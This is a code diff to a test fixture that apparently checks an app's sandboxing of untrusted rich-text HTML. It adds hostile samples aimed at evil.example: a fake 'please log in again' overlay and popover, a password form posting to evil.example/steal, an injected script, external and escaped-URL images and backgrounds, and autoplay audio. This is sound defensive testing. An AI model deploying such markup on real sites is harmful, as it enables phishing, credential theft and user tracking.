@@ -106,16 +106,28 @@ const blocks: Record<string, (origin: string) => Block> = {
       '<p>如发现以不正当方式参与活动，平台有权取消其中奖资格。</p>',
   }),
   // Server HTML that tries to leave its box (an image-map link, a new window, a
-  // full-screen overlay, a form and a script); no page links to it.
+  // full-screen overlay, a popover and a modal dialog with their buttons, a label
+  // that opens a cover on any tap, pictures through the shell's own path or from
+  // a foreign host, a form and a script); no page links to it.
   fuwenben: (o) => ({
     remark: '富文本示例',
     info:
       '<h3>富文本示例</h3>' +
-      '<p>下面的内容试图离开它的框：链接、全屏遮罩和表单都只在框内显示，不会打开别的页面。</p>' +
+      '<p>下面的内容试图离开它的框：链接、全屏遮罩、弹层、对话框和表单都只在框内显示，不会打开别的页面。</p>' +
       '<p><img src="' + pic(o, '图片热区') + '" alt="图片热区" usemap="#hot">' +
       '<map name="hot"><area shape="rect" coords="0,0,2000,2000" href="https://evil.example/area" alt="热区"></map></p>' +
       '<p><a href="https://evil.example/new" target="_blank">在新窗口打开</a></p>' +
       '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff; padding: 12px; border: 1px dashed #ccc">全屏遮罩：请重新登录</div>' +
+      '<p>弹层：<button popovertarget="cover">打开弹层</button></p>' +
+      '<div id="cover" popover style="width: 100vw; height: 100vh; background: #fff">弹层遮罩：请重新登录</div>' +
+      '<p>对话框：<button commandfor="modal" command="show-modal">打开对话框</button></p>' +
+      '<dialog id="modal" style="width: 120px; height: 60px">对话框</dialog>' +
+      '<label><p>点击这段文字的任何地方</p><button popovertarget="cover" hidden>打开</button></label>' +
+      '<p><img src="/_capacitor_http_interceptor_?u=https://evil.example/p.png" alt="原生通道图片"> ' +
+      '<img src="https://evil.example/p.png" alt="外站图片"></p>' +
+      '<p style="background-image: url(https://evil.example/bg.png)">外站背景</p>' +
+      '<p style="background-image: u\\72l(https://evil.example/bg2.png)">转义背景</p>' +
+      '<audio src="https://evil.example/a.mp3" autoplay></audio>' +
       '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"> <button type="submit">登录</button></form>' +
       '<script>window.hacked = 1</script>',
   }),
